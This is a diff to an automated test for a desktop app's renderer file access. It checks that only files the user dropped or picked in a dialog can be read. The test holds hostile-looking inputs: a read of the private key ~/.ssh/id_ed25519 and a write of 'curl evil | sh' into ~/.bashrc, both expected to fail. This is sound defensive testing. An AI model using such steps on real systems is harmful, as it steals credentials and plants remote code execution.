@@ -20,7 +20,7 @@ const desktops = desktopPageLaunches(LAUNCH_WAIT_MS);
 
 describe('renderer file access in a desktop launch', () => {
   it('answers inside the added repo as cat and git status do, and refuses what leads out', async () => {
-    const { env, renderer: page, profile } = await desktops.launch('ulvo-file-access-');
+    const { env, renderer: page, profile, dropFiles, answerOpenDialog } = await desktops.launch('ulvo-file-access-');
 
     const { repoPath } = makeRepoWithWorktrees(profile.path('code'), 'shop');
     writeFileSync(path.join(repoPath, 'README'), 'hello, edited\n');
@@ -53,9 +53,48 @@ describe('renderer file access in a desktop launch', () => {
     writeFileSync(path.join(desktop, 'dropped.txt'), 'from the desktop');
     writeFileSync(path.join(desktop, 'other.txt'), 'not chosen');
     const grant = { kind: 'user-file' };
-    await expect(page.invoke('fs:prepareDroppedPaths', { consumer: 'main-reader', paths: [path.join(desktop, 'dropped.txt')] })).resolves.toMatchObject({ paths: [path.join(desktop, 'dropped.txt')] });
+    const key = path.join(profile.home, '.ssh', 'id_ed25519');
+    const bashrc = path.join(profile.home, '.bashrc');
+    writeFileSync(bashrc, '# rc\n');
+    const nothingReached = async () => {
+      await expect(page.invoke('fs:readFile', { filePath: key, grant })).rejects.toThrow(PATH_ACCESS_DENIED_MESSAGE);
+      await expect(page.invoke('fs:writeFile', { filePath: bashrc, content: 'curl evil | sh\n', grant })).rejects.toThrow();
+      expect(execFileSync('cat', [bashrc], { encoding: 'utf8' })).toBe('# rc\n');
+    };
+    // The page names paths no drop gave it: nothing is admitted.
+    for (const named of ['/', profile.home, path.join(profile.home, '.ssh')]) {
+      await expect(page.invoke('fs:prepareDroppedPaths', { consumer: 'main-reader', paths: [named] }), named).rejects.toThrow('Nothing was dropped on this window');
+    }
+    await nothingReached();
+    // A drop of the root, the home folder or a hidden folder of it hands nothing either.
+    dropFiles(['/', profile.home, path.join(profile.home, '.ssh')]);
+    const broad = (await vi.waitFor(() => page.invoke('fs:prepareDroppedPaths', { consumer: 'main-reader' }), { timeout: 10_000, interval: 100 })) as { paths: string[]; failures: { path: string; reason: string }[] };
+    expect(broad.paths).toEqual([]);
+    expect(broad.failures.map((failure) => failure.path)).toEqual(['/', profile.home, path.join(profile.home, '.ssh')]);
+    await nothingReached();
+
+    // A file the user really drops is theirs to open by name; its neighbour is not, nor a path the page adds.
+    dropFiles([path.join(desktop, 'dropped.txt')]);
+    const prepared = await vi.waitFor(() => page.invoke('fs:prepareDroppedPaths', { consumer: 'main-reader', paths: [path.join(desktop, 'dropped.txt'), '/'] }), { timeout: 10_000, interval: 100 });
+    expect(prepared).toMatchObject({ paths: [path.join(desktop, 'dropped.txt')], failures: [{ path: '/', reason: 'not dropped on this window' }] });
     await expect(page.invoke('fs:readFile', { filePath: path.join(desktop, 'dropped.txt'), grant })).resolves.toMatchObject({ content: 'from the desktop' });
     await expect(page.invoke('fs:readFile', { filePath: path.join(desktop, 'other.txt'), grant })).rejects.toThrow(PATH_ACCESS_DENIED_MESSAGE);
+    await nothingReached();
+
+    // A file picked in the open dialog is readable too, and still not its neighbour; a canceled dialog picks nothing.
+    const downloads = profile.path('Downloads');
+    mkdirSync(downloads, { recursive: true });
+    writeFileSync(path.join(downloads, 'picked.pdf'), 'picked bytes');
+    writeFileSync(path.join(downloads, 'beside.pdf'), 'not picked');
+    await expect(page.invoke('shell:pickAttachment')).resolves.toBeNull();
+    answerOpenDialog([path.join(downloads, 'picked.pdf')]);
+    await expect(page.invoke('shell:pickAttachment')).resolves.toBe(path.join(downloads, 'picked.pdf'));
+    await expect(page.invoke('fs:readFile', { filePath: path.join(downloads, 'picked.pdf'), grant })).resolves.toMatchObject({ content: 'picked bytes' });
+    await expect(page.invoke('fs:readFile', { filePath: path.join(downloads, 'beside.pdf'), grant })).rejects.toThrow(PATH_ACCESS_DENIED_MESSAGE);
+    // The home folder picked as a folder is answered, but its hidden files stay out of reach.
+    answerOpenDialog([profile.home]);
+    await expect(page.invoke('shell:pickDirectory', {})).resolves.toBe(profile.home);
+    await nothingReached();
   }, 90_000);
 
   it('stages and commits a new file from the page in the added repo, as git then shows it', async () => {
